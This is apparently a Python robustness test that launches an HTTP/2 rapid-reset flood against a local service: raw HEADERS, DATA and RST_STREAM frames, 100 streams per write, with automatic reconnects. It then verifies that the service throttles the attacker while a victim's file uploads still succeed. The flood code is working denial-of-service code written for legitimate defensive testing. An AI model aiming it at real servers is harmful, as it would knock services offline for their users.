#!/usr/bin/python3
"""HTTP/2 rapid reset: two connections that open a `start` stream (a whole body) and reset it at
once, over and over, a hundred streams a write, and reconnect whenever the service ends them
(as another local user where the script may take one). Each reset stream's work was handed out
when its reset came: past H2_WORK_RESETS of them the service ends the connection (GOAWAY
ENHANCE_YOUR_CALM) and serves that user's next connections CALMED_USER_DELAY late, and work reset
before its turn is dropped unbegun. Meanwhile a victim starts an ordinary 16 MiB file on a new
connection again and again: every start gets its 200 naming the file's digest (none is refused as busy), pings answer, and
natively the attack alone takes the service at most half a core (its figure is printed; users are
not known under Wine, where only the connections are ended)."""
import multiprocessing
import os
import socket
import struct
import sys
import time

import hpack

import attack_other_user_crowd as other_user
import robustness as rb

CONNECTIONS = 2
ATTACKER_UID = 65534  # nobody
CPU_WINDOW_S = 3.0
# Half a core: crossed only when resets are not slowed (sanitizers make each stream several times
# dearer; bench/attack_bench.sh prints the release figure).
CPU_SHARE_BOUND = 0.5
STREAMS_A_WRITE = 100
VICTIM_STARTS = rb.scaled(20)
# What the victim's start may take: a 16 MiB file hashes in well under a second at rest.
VICTIM_LIMIT_S = 5.0
PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"


def frame(kind, flags, stream, payload):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def start_stream(stream, block, body):
    """HEADERS (end of headers), DATA (end of stream), RST_STREAM CANCEL."""
    return frame(1, 0x4, stream, block) + frame(0, 0x1, stream, body) + frame(3, 0, stream, struct.pack(">I", 8))


def _attacker(path, stop, counts, uid):
    if uid is not None:
        os.setgroups([])
        os.setgid(uid)
        os.setuid(uid)
    body = rb.start_body(path, "x")
    # The same block every time: with a dynamic table of 0 (its first byte says so), nothing is
    # indexed, so that it decodes alike on any connection and any number of times.
    encoder = hpack.Encoder()
    encoder.header_table_size = 0
    block = encoder.encode([(":method", "POST"), (":path", "/start"), (":scheme", "http"),
                          (":authority", "127.0.0.1:47890"), ("content-type", "application/json"),
                          ("content-length", str(len(body)))], huffman=False)
    connections = resets = 0
    while not stop.is_set():
        try:
            sock = socket.create_connection(rb.ADDRESS, timeout=5)
        except OSError:
            time.sleep(0.01)
            continue
        connections += 1
        sock.setblocking(False)
        pending = PREFACE + frame(4, 0, 0, b"")
        stream = 1
        try:
            while not stop.is_set():
                try:
                    while True:
                        data = sock.recv(65536)
                        if not data:
                            raise ConnectionError("ended")
                except BlockingIOError:
                    pass
                if not pending:
                    pending = b"".join(start_stream(stream + 2 * i, block, body) for i in range(STREAMS_A_WRITE))
                    stream += 2 * STREAMS_A_WRITE
                    resets += STREAMS_A_WRITE
                try:
                    sent = sock.send(pending)
                    pending = pending[sent:]
                except BlockingIOError:
                    time.sleep(0.001)
        except OSError:
            pass
        finally:
            sock.close()
    counts.put((connections, resets))


def attack(service, child, digest, checks):
    idle_threads, idle_fds = rb.idle_counts(service)
    victim, victim_digest = rb.victim_at_rest(service)
    rb.reference_pings(service)
    context = multiprocessing.get_context("fork")
    stop, counts = context.Event(), context.Queue()
    # As another local user where this script may take one: the service slows the resetter's user
    # alone, so the victim's connections are served at once meanwhile.
    uid = ATTACKER_UID if not service.wine and os.geteuid() == 0 and other_user.can_become(ATTACKER_UID) else None
    print("     attackers run as %s" % ("user %d" % uid if uid is not None else "this script's user"), flush=True)
    attackers = [context.Process(target=_attacker, args=(service.path(victim), stop, counts, uid), daemon=True)
                 for _ in range(CONNECTIONS)]
    for process in attackers:
        process.start()
    starts, answered = [], 0
    with rb.PingProcess(service) as probe:
        # What the attack alone costs the service, the victim's own hashing aside.
        share = rb.settled_cpu_share(service, settle_s=1.0, seconds=CPU_WINDOW_S)
        for _ in range(VICTIM_STARTS):
            took, ok = rb.timed_victim_start(service, victim, victim_digest)
            starts.append(took)
            answered += ok
        checks.expect(service.alive(), "service alive during the attack")
    stop.set()
    connections = resets = 0
    for _ in attackers:
        made, reset = counts.get(timeout=30)
        connections += made
        resets += reset
    for process in attackers:
        process.join(10)
    print("     %d connections sent %d start streams, each reset at once; the attack alone took %.0f %% of a"
          " core of the service" % (connections, resets, share * 100), flush=True)
    print("     victim's 16 MiB starts: %s" % rb.latency_text(starts), flush=True)
    checks.expect(answered == len(starts), "every victim start answered with its digest (%d of %d)"
                  % (answered, len(starts)))
    checks.expect(max(starts) <= VICTIM_LIMIT_S, "every victim start within %.0f s" % VICTIM_LIMIT_S)
    # Ping's p99 is printed (bench/attack_bench.sh's figure), not held to 10 ms: the two attacking
    # processes spin on the same two cores as the service and the pinger.
    checks.pings(probe)
    if not service.wine:
        # Natively the resetter's user is slowed: a few streams a millisecond reach the service
        # (about a twentieth of a core in the release build; it took most of one unslowed).
        checks.expect(share <= CPU_SHARE_BOUND, "the attack alone took at most %.0f %% of a core"
                      % (CPU_SHARE_BOUND * 100))
    checks.memory(service)
    checks.back_to_idle(service, idle_threads, idle_fds)


if __name__ == "__main__":
    sys.exit(rb.run("rapid_reset", attack))
